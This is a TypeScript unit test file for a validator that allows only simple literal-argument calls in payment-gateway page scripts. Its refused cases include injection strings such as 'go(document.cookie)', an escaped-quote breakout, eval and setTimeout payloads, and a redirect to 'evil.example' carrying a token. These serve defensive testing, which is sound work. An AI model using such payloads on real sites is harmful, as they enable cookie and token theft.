import { checkGatewayScript } from './pageScriptCheck';

describe('checkGatewayScript', () => {
  it.each([
    'CallQrPayDefaultPage()',
    'CallQrPayDefaultPage();',
    '  goQrPay("TW")  ',
    "ShowPage('CT60020', 1, -2.5, true, null)",
    '$go_1 ( "a b" , 3 )',
  ])('runs %p', (script) => {
    expect(checkGatewayScript(script)).toEqual({ ok: true });
  });

  it.each([
    ['a member call', 'window.goQrPay("TW")'],
    ['two calls', 'a();b()'],
    ['a call with an expression', 'go(document.cookie)'],
    ['a nested call', 'go(x())'],
    ['an escaped quote', String.raw`go("a\"); steal(")`],
    ['a line break in a literal', 'go("a\nb")'],
    ['an assignment', "location.href='https://evil.example'"],
    ['eval', 'eval("steal()")'],
    ['a timer with code', 'setTimeout("steal()", 1)'],
    ['a bare name', 'CallQrPayDefaultPage'],
    ['an empty text', ''],
    ['a template literal', 'go(`x`)'],
  ])('refuses %s', (_label, script) => {
    expect(checkGatewayScript(script).ok).toBe(false);
  });

  it('records the shape of a refused script, never its words or values', () => {
    const script = "location.href='https://evil.example/?t=SECRET123'";
    const check = checkGatewayScript(script);
    expect(check).toEqual({ ok: false, shape: JSON.stringify({ length: script.length, shape: "w.w='w://w.w/?w=w'" }) });
  });

  it('refuses a value that is not text', () => {
    expect(checkGatewayScript(42)).toEqual({ ok: false, shape: '{"type":"number"}' });
  });
});
